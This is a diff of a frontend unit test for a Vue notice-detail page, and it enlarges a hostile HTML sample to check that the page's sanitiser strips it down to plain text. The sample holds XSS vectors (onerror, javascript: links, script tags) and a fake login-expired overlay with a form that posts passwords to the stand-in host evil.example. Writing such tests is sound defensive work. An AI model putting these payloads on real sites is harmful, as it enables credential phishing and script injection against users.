@@ -10,7 +10,11 @@ await import('./gonggaoxiangqing.vue');
 
 const userInfo = { session: demoSession(1), openid: '', user: { id: 1, name: '张三' } };
 const ATTACK =
-  '<p>正文</p><img src=x onerror="window.__pwned=1"><a href="javascript:window.__pwned=2">点我</a><script>window.__pwned=3</script>';
+  '<p>正文<style>#app{display:none}</style></p>' +
+  '<div style="position:fixed;inset:0;z-index:9999;background:#fff" class="van-overlay">登录已过期</div>' +
+  '<form action="https://evil.example/" method="post"><input type="password" name="p"><button>重新登录</button></form>' +
+  '<img src=x onerror="window.__pwned=1"><a href="javascript:window.__pwned=2">点我</a>' +
+  '<a href="#/pages/webview/webview?url=https%3A%2F%2Fevil.example">手册</a><script>window.__pwned=3</script>';
 
 describe('notice bodies', () => {
   it.each([
@@ -35,7 +39,7 @@ describe('notice bodies', () => {
     expect(isPictureAddress(src)).toBe(drawn);
   });
 
-  it('the detail shows the title, place, time and the sanitised body of the item it was given', async () => {
+  it('the detail shows the title, place, time and only the text of a hostile body it was given', async () => {
     const item = {
       id: 1,
       title: '安全提醒',
@@ -54,8 +58,9 @@ describe('notice bodies', () => {
     expect(h.text()).toContain('地点：公司');
     expect(h.text()).toContain('发布时间：2026-12-21 08:30:00');
     const body = h.page().querySelector('[data-testid="notice-body"]');
-    expect(body?.textContent).toContain('正文');
-    expect(body?.innerHTML).not.toMatch(/onerror|javascript:|<script/i);
+    expect(body?.textContent).toBe('正文登录已过期重新登录点我手册');
+    expect(body?.querySelector('style, form, input, button, script, [style], [class], a[href]')).toBeNull();
+    expect(body?.innerHTML).not.toMatch(/onerror|javascript:/i);
     expect((window as unknown as { __pwned?: number }).__pwned).toBeUndefined();
   });
 
